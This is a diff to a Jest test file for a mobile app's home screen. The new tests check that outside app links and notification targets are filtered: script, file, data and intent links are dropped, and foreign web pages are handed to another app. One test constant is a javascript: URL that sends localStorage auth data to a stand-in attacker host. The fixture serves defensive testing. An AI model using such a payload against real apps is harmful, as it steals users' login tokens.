@@ -5,6 +5,12 @@ import { RENDERER_LOSS_WINDOW_MICROS } from '../../src/screens/RendererRecovery'
 import { captureLog, captureUncaughtErrors } from '../fakes';
 import { homeFakes } from './homeFakes';
 
+// Outside links are put to the navigation policy, which reads the web application's host.
+jest.mock('../../src/config/AppConfig', () => {
+  process.env.EXPO_PUBLIC_BASE_URL = 'https://care.example.org';
+  return jest.requireActual('../../src/config/AppConfig');
+});
+
 /** Lets every pending promise continuation and stream delivery run. */
 async function flush(): Promise<void> {
   for (let i = 0; i < 20; i += 1) await Promise.resolve();
@@ -221,6 +227,76 @@ describe('HomeScreenModel', () => {
       fakes.notifications.onNotificationTap.add(new NotificationPayload('https://care.example.org/a'));
       await flush();
       expect(fakes.host.loadedUrls).toEqual(['https://care.example.org/a']);
+    });
+  });
+
+  describe('links from outside the page', () => {
+    const SCRIPT = 'javascript:fetch("https://evil.example/?"+localStorage["auth-storage"])';
+
+    it.each([
+      [SCRIPT, 'javascript:'],
+      ['file:///data/data/app.talmiro.android/files/x', 'file:'],
+      ['data:text/html,<script>1</script>', 'data:'],
+      ['intent://care.example.org/#Intent;scheme=https;end', 'intent:'],
+    ])('drops the app link %s at launch and later, with a line naming only its scheme', async (link, scheme) => {
+      const { fakes, deps } = homeFakes();
+      fakes.appLinks.launchLink = link;
+      new HomeScreenModel(null, deps).show();
+      fakes.appLinks.emit(link);
+      await flush();
+      expect(fakes.host.loadedUrls).toEqual([]);
+      expect(fakes.launcher.opened).toEqual([]);
+      const line = `[HomeScreen] Ignored outside link with scheme: ${scheme}`;
+      expect(logged.lines).toEqual([line, line]);
+    });
+
+    it('hands a foreign web page to another app, logging only its origin', async () => {
+      const { fakes } = shownHome();
+      fakes.appLinks.emit('https://evil.example/sign-in?next=secret');
+      fakes.notifications.onNotificationTap.add(new NotificationPayload('https://evil.example/sign-in?next=secret'));
+      await flush();
+      expect(fakes.host.loadedUrls).toEqual([]);
+      expect(fakes.launcher.opened).toEqual(['https://evil.example/sign-in?next=secret', 'https://evil.example/sign-in?next=secret']);
+      expect(logged.lines).toEqual([
+        '[HomeScreen] Handing outside link to another app: https://evil.example',
+        '[HomeScreen] Handing outside link to another app: https://evil.example',
+      ]);
+    });
+
+    it.each([
+      ['a foreign page, handed out', 'https://evil.example/x', ['https://evil.example/x']],
+      ['a script, dropped', SCRIPT, []],
+    ])('starts at the base URL when the launch target is %s', async (_case, target, opened) => {
+      const { fakes, model } = shownHome(target);
+      await flush();
+      expect(model.startUrl).toBe(AppConfig.baseUrl);
+      expect(fakes.launcher.opened).toEqual(opened);
+    });
+
+    it('keeps a target asked for while offline for the container that comes with the network, once', async () => {
+      const { fakes, model } = shownHome();
+      fakes.connectivity.onConnectivityChanged.add(false);
+      await flush();
+      fakes.appLinks.emit('https://care.example.org/results/7');
+      await flush();
+      fakes.notifications.onNotificationTap.add(new NotificationPayload('/results/8'));
+      await flush();
+      expect(fakes.host.loadedUrls).toEqual([]);
+
+      fakes.connectivity.onConnectivityChanged.add(true);
+      await flush();
+      expect(model.containerUrl).toBe('https://care.example.org/results/8');
+
+      fakes.connectivity.onConnectivityChanged.add(false);
+      fakes.connectivity.onConnectivityChanged.add(true);
+      await flush();
+      expect(model.containerUrl).toBe(model.startUrl);
+    });
+
+    it('releases its web view when the screen goes', () => {
+      const { fakes, model } = shownHome();
+      model.release();
+      expect(fakes.host.released).toBe(true);
     });
   });
 
